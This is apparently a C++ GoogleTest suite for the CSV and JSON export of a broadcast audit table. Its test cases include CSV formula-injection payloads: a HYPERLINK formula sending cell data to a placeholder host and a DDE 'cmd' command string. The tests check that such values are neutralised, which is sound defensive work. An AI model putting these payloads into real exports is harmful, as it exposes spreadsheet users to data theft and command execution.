#include "common/SaidaTabela.h"

#include "audit/ModeloIrradiacoes.h"
#include "audit/TabelaRelIrradiacao.h"

#include <QDateTime>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>

#include <gtest/gtest.h>

#include <memory>

namespace {

namespace R = relirradiacao;

// Texts that need quoting and those that do not, as CLI_NOME.
struct CasoCsv
{
    const char *nome;
    const char *valor;
    const char *csv;
};

class SaidaTabelaCampoCsv : public ::testing::TestWithParam<CasoCsv>
{
};

TEST_P(SaidaTabelaCampoCsv, IsQuotedOnlyWhenNeeded)
{
    std::unique_ptr<TModeloIrradiacoes> t(R::novaTabela());
    const int l = t->append();
    t->setValor(l, R::CLI_NOME, QString::fromUtf8(GetParam().valor));
    const QString csv = TabelaCsv(*t);
    // Every field after the name is empty, however many the table has.
    const QString depois(t->columnCount() - 1 - t->indiceCampo(R::CLI_NOME), u',');
    EXPECT_EQ(csv.mid(csv.indexOf(u'\n') + 1),
              "0,,0,,,," + QString::fromUtf8(GetParam().csv) + depois + "\n");
}

INSTANTIATE_TEST_SUITE_P(
    Tabela, SaidaTabelaCampoCsv,
    ::testing::Values(CasoCsv{"Plain", "Loja Azul", "Loja Azul"},
                      CasoCsv{"Accents", "João Calçados", "João Calçados"},
                      CasoCsv{"Comma", "Silva, Filhos", "\"Silva, Filhos\""},
                      CasoCsv{"Quote", "Pão \"D'Ouro\"", "\"Pão \"\"D'Ouro\"\"\""},
                      CasoCsv{"LineBreak", "a\nb", "\"a\nb\""},
                      // A spreadsheet would run these: shown as text.
                      CasoCsv{"Equals", "=1+1", "'=1+1"},
                      CasoCsv{"Hyperlink", "=HYPERLINK(\"http://x/?d=\"&A2&F2,\"Ver\")",
                              "\"'=HYPERLINK(\"\"http://x/?d=\"\"&A2&F2,"
                              "\"\"Ver\"\")\""},
                      CasoCsv{"Plus", "+55 11 5555", "'+55 11 5555"},
                      CasoCsv{"Minus", "-2+3+cmd|' /C calc'!A0", "'-2+3+cmd|' /C calc'!A0"},
                      CasoCsv{"At", "@SUM(A1)", "'@SUM(A1)"}, CasoCsv{"Tab", "\t=1", "'\t=1"},
                      CasoCsv{"CarriageReturn", "\r=1", "\"'\r=1\""},
                      CasoCsv{"EqualsInside", "a=1", "a=1"},
                      CasoCsv{"NegativeNumber", "-1234", "-1234"},
                      CasoCsv{"Fraction", "-0.97", "-0.97"}),
    [](const auto &info) { return std::string(info.param.nome); });

class SaidaTabelaTest : public ::testing::Test
{
protected:
    void SetUp() override
    {
        const int l = tabela->append();
        tabela->setValor(l, R::HOR_CODIGO, 1);
        tabela->setValor(l, R::HOR_BREAK, "14:05");
        tabela->setValor(l, R::PRC_CODIGO, 10);
        tabela->setValor(l, R::HOR_DATA, QDateTime(QDate(2016, 3, 1), QTime(0, 0), Qt::UTC));
        tabela->setValor(l, R::COM_TEMPO, "00:30");
        tabela->setValor(l, R::HOR_HORTOCADO, "14:05:10");
        tabela->setValor(l, R::CLI_NOME, "João Calçados");
        tabela->setValor(l, R::ARQUIVO_CERTO, R::SEM_GRAVACAO);
        for (const QString &c : {R::SAMPLERATE, R::BITRARE, R::DURACAO, R::POSICAO_TOCADO})
            tabela->setValor(l, c, "0");
    }
    std::unique_ptr<TModeloIrradiacoes> tabela{R::novaTabela()};
};

TEST_F(SaidaTabelaTest, CsvHasTheFieldsInOrderAndDatesAsDayMonthYear)
{
    EXPECT_EQ(
        TabelaCsv(*tabela, R::camposConferencia()),
        "HOR_CODIGO,HOR_BREAK,PRC_CODIGO,HOR_DATA,COM_TEMPO,HOR_HORTOCADO,CLI_NOME,ARQUIVO_CERTO,"
        "SAMPLERATE,BITRARE,DURACAO,POSICAO_TOCADO,ARQUIVO_ANTERIOR,ARQUIVO_PROXIMO,COBERTURA\n"
        "1,14:05,10,01/03/2016,00:30,14:05:10,João Calçados,Não houve gravação de "
        "censura,0,0,0,0,,,\n");
}

TEST_F(SaidaTabelaTest, CsvCarriesTheAudioCheckAfterTheFourteen)
{
    tabela->setValor(0, R::AUDIO_SITUACAO, "Confirmado");
    tabela->setValor(0, R::AUDIO_INICIO, "14:05:12.400");
    tabela->setValor(0, R::AUDIO_DESVIO_MS, "2400");
    tabela->setValor(0, R::AUDIO_SEMELHANCA, "0.91");
    const QStringList linhas = TabelaCsv(*tabela).split(u'\n');
    EXPECT_TRUE(linhas[0].endsWith(",ARQUIVO_PROXIMO,AUDIO_SITUACAO,AUDIO_INICIO,AUDIO_DESVIO_MS,"
                                   "AUDIO_SEMELHANCA,AUDIO_DURACAO_OUVIDA,"
                                   "AUDIO_ANDAMENTO,COBERTURA"));
    EXPECT_TRUE(linhas[1].endsWith(",0,0,0,0,,,Confirmado,14:05:12.400,2400,0.91,,,"));
}

// A break or a client a spreadsheet would run: text in the CSV, numbers kept
// numbers, and the JSON as it always was.
TEST_F(SaidaTabelaTest, FormulaCellsAreTextInCsvAndJsonIsUnchanged)
{
    tabela->setValor(0, R::HOR_BREAK, "=1+1");
    tabela->setValor(0, R::CLI_NOME, "@cmd");
    tabela->setValor(0, R::HOR_CODIGO, -7);
    tabela->setValor(0, R::AUDIO_SITUACAO, "Confirmado");
    tabela->setValor(0, R::AUDIO_DESVIO_MS, "-2400");
    const QStringList linhas = TabelaCsv(*tabela).split(u'\n');
    EXPECT_TRUE(linhas[1].startsWith("-7,'=1+1,10,01/03/2016,00:30,14:05:10,'@cmd,"))
        << linhas[1].toStdString();
    EXPECT_TRUE(linhas[1].contains(",Confirmado,,-2400,,")) << linhas[1].toStdString();

    const QJsonObject o =
        QJsonDocument::fromJson(TabelaJson(*tabela).toUtf8()).array()[0].toObject();
    EXPECT_EQ(o["HOR_BREAK"], QJsonValue("=1+1"));
    EXPECT_EQ(o["CLI_NOME"], QJsonValue("@cmd"));
    EXPECT_EQ(o["HOR_CODIGO"], QJsonValue(-7));
    EXPECT_EQ(o["AUDIO_DESVIO_MS"], QJsonValue("-2400"));
}

TEST_F(SaidaTabelaTest, EmptyTableGivesTheHeaderOrAnEmptyArray)
{
    tabela->clear();
    EXPECT_EQ(TabelaCsv(*tabela).count(u'\n'), 1);
    EXPECT_EQ(QJsonDocument::fromJson(TabelaJson(*tabela).toUtf8()).array().size(), 0);
}

TEST_F(SaidaTabelaTest, JsonKeysEveryFieldByName)
{
    QJsonParseError erro;
    const QJsonDocument doc =
        QJsonDocument::fromJson(TabelaJson(*tabela, R::camposConferencia()).toUtf8(), &erro);
    ASSERT_EQ(erro.error, QJsonParseError::NoError);
    ASSERT_EQ(doc.array().size(), 1);
    const QJsonObject o = doc.array()[0].toObject();
    EXPECT_EQ(o.size(), 15);
    EXPECT_EQ(o["HOR_CODIGO"], QJsonValue(1));
    EXPECT_EQ(o["PRC_CODIGO"], QJsonValue(10));
    EXPECT_EQ(o["HOR_DATA"], QJsonValue("01/03/2016"));
    EXPECT_EQ(o["CLI_NOME"], QJsonValue("João Calçados"));
    EXPECT_EQ(o["POSICAO_TOCADO"], QJsonValue("0"));
    EXPECT_EQ(o["ARQUIVO_ANTERIOR"], QJsonValue(""));
    EXPECT_FALSE(o.contains("AUDIO_SITUACAO"));

    const QJsonObject comConferencia =
        QJsonDocument::fromJson(TabelaJson(*tabela).toUtf8()).array()[0].toObject();
    EXPECT_EQ(comConferencia.size(), 21);
    EXPECT_EQ(comConferencia["AUDIO_SITUACAO"], QJsonValue(""));
}

} // namespace
